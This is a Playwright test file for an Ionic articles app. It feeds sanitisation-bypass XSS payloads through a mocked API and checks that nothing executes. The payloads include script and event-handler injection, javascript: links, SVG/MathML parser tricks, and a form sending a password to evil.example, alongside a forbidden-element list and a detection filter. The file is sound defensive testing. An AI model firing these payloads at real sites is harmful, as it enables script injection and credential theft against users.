import type { Page } from "@playwright/test";
import { test, expect, pressBack } from "./fixtures";

// Bodies as a hostile or broken service might send them, each with the formatting that must
// still show. The app cleans what it renders, whatever the service did on its side.
const PAYLOADS: { name: string; isi: string; shows: { selector: string; text: string } }[] = [
  { name: "script element", isi: "<script>window.__pwned='script'</script><b>tebal</b>", shows: { selector: "b", text: "tebal" } },
  { name: "event handler", isi: `<img src="x" onerror="window.__pwned='onerror'"><i>miring</i>`, shows: { selector: "i", text: "miring" } },
  {
    name: "handler on formatting",
    isi: `<p onclick="window.__pwned='onclick'" onmouseover="window.__pwned='hover'">sentuh</p>`,
    shows: { selector: "p", text: "sentuh" },
  },
  { name: "javascript: link", isi: `<a href="javascript:window.__pwned='js-link'">tautan</a>`, shows: { selector: "a", text: "tautan" } },
  { name: "javascript: link in disguise", isi: `<a href=" jAvAsCrIpT:window.__pwned='js-case'">tautan2</a>`, shows: { selector: "a", text: "tautan2" } },
  { name: "data: link", isi: `<a href="data:text/html,<script>alert('data')</script>">data</a>`, shows: { selector: "a", text: "data" } },
  {
    name: "svg tricks",
    isi: `<svg onload="window.__pwned='svg-load'"><script>window.__pwned='svg'</script><a href="javascript:window.__pwned='svg-a'"><text x="0" y="15">svg</text></a><animate onbegin="window.__pwned='animate'" attributeName="x" dur="1s"/></svg><em>sesudah svg</em>`,
    shows: { selector: "em", text: "sesudah svg" },
  },
  {
    name: "math and parser confusion",
    isi: `<strong>rumus</strong><math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='math'"></style></mglyph></table></mtext></math><noscript><p title="</noscript><img src=x onerror=window.__pwned='noscript'>"></noscript>`,
    shows: { selector: "strong", text: "rumus" },
  },
  {
    name: "frames and embedded objects",
    isi: `<iframe src="javascript:parent.__pwned='iframe'"></iframe><iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe><object data="data:text/html,<script>parent.__pwned='object'</script>"></object><embed src="data:text/html,x"><h3>bingkai</h3>`,
    shows: { selector: "h3", text: "bingkai" },
  },
  {
    name: "forms",
    isi: `<form action="https://evil.example/steal"><input name="password" value="x"><button formaction="javascript:window.__pwned='form'">Kirim</button></form><u>formulir</u>`,
    shows: { selector: "u", text: "formulir" },
  },
  {
    name: "page-level tags",
    isi: `<meta http-equiv="refresh" content="0;url=javascript:window.__pwned='meta'"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><details open ontoggle="window.__pwned='details'"><summary>s</summary></details><ol><li>daftar</li></ol>`,
    shows: { selector: "li", text: "daftar" },
  },
  {
    name: "style that covers the screen",
    isi: `<style>body{display:none}</style><div style="position:fixed;inset:0;z-index:99999;background:red">tutup</div><p>di bawah</p>`,
    shows: { selector: "p", text: "di bawah" },
  },
];

/**
 * Elements that may not be left in a rendered body. Plain formatting such as b, p, a or li is not
 * listed, since the payloads expect it to survive; svg is missing too, so a bare drawing without a
 * script would pass.
 */
const FORBIDDEN = "script, style, iframe, object, embed, form, input, button, meta, base, link, details, svg script, math, noscript, textarea, select";

async function openArticle(page: Page, judul: string): Promise<void> {
  await page
    .locator(".ion-page:not(.ion-page-hidden) .card")
    .filter({ has: page.getByText(judul, { exact: true }) })
    .click();
  await expect(page.locator("ion-title").last()).toHaveText(judul);
}

test.describe("markup from the service", () => {
  test("every payload shows its formatting and runs nothing", async ({ page }) => {
    const dialogs: string[] = [];
    page.on("dialog", (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    const items = PAYLOADS.map((p, i) => ({ id: i + 1, jenis: "Artikel", judul: p.name, isi: p.isi, foto: "", tanggal: "2026-12-01 08:00" }));
    // The later route wins: page 1 holds the payloads, later pages are empty.
    await page.route(/\/api\/artikel\/\d+\/10\/Artikel$/, (route) => route.fulfill({ status: 200, body: "[]" }));
    await page.route(/\/api\/artikel\/1\/10\/Artikel$/, (route) => route.fulfill({ status: 200, body: JSON.stringify(items) }));
    await page.goto("/");
    await page.locator(".grid").getByRole("button", { name: "Artikel", exact: true }).click();

    for (const p of PAYLOADS) {
      await openArticle(page, p.name);
      const body = page.locator(".ion-page:not(.ion-page-hidden) .safe-html");
      await expect(body.locator(p.shows.selector).filter({ hasText: p.shows.text })).toBeVisible();
      // Taps on every link of the body must run nothing either.
      for (const a of await body.locator("a").all()) await a.click({ force: true });
      expect(await body.locator(FORBIDDEN).count(), p.name).toBe(0);
      const active = await body.evaluate((root) =>
        [...root.querySelectorAll("*")].flatMap((el) =>
          [...el.attributes]
            .filter(
              (a) =>
                /^on/i.test(a.name) ||
                a.name === "style" ||
                a.name === "srcdoc" ||
                (/^(href|src|action|formaction|xlink:href|data)$/i.test(a.name) && /^\s*(javascript|data|vbscript):/i.test(a.value)),
            )
            .map((a) => `${el.tagName}[${a.name}]`),
        ),
      );
      expect(active, p.name).toEqual([]);
      // Whatever a picture's load or failure could set off has run once every picture is done.
      await expect.poll(() => body.evaluate((root) => [...root.querySelectorAll("img")].every((img) => img.complete)), p.name).toBe(true);
      await page.evaluate(() => new Promise((done) => setTimeout(done)));
      // The back control is still reachable: nothing covers the screen.
      await page.getByRole("button", { name: "Back" }).last().click();
      await expect(page.locator("ion-title").last()).toHaveText("Artikel");
    }
    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
    expect(dialogs).toEqual([]);
    expect(page.url()).toMatch(/\/tabs\/home\/artikel/);
  });

  test("a link in a body opens beside the app, never inside its view", async ({ page }) => {
    const item = {
      id: 1,
      jenis: "Artikel",
      judul: "Tautan",
      isi: '<p>Baca <a href="https://example.org/baca">selengkapnya</a></p>',
      foto: "",
      tanggal: "2026-12-01 08:00",
    };
    await page.route(/\/api\/artikel\/\d+\/10\/Artikel$/, (route) => route.fulfill({ status: 200, body: JSON.stringify([item]) }));
    await page.goto("/");
    await page.locator(".grid").getByRole("button", { name: "Artikel", exact: true }).click();
    await openArticle(page, "Tautan");
    const opened = page.context().waitForEvent("page");
    const asked = page.context().waitForEvent("request", (r) => r.url() === "https://example.org/baca");
    await page.getByRole("link", { name: "selengkapnya" }).click();
    // The links adapter hands the address to another browsing context; the app stays where it was.
    expect(await opened).not.toBe(page);
    await asked;
    expect(page.url()).toMatch(/\/tabs\/home\/artikel-detail/);
    await expect(page.locator("ion-title").last()).toHaveText("Tautan");
  });

  test("a body that survives the service's cleaning keeps its headings and lists", async ({ page }) => {
    await page.goto("/");
    await page.locator(".grid").getByRole("button", { name: "Warta", exact: true }).click();
    await openArticle(page, "Warta Jemaat 20 Desember 2026");
    const body = page.locator(".ion-page:not(.ion-page-hidden) .safe-html");
    await expect(body.locator("li")).toHaveText(["Doakan persiapan Natal", "Doakan jemaat yang sakit", "Doakan pemerintah kota"]);
    await pressBack(page);
  });
});
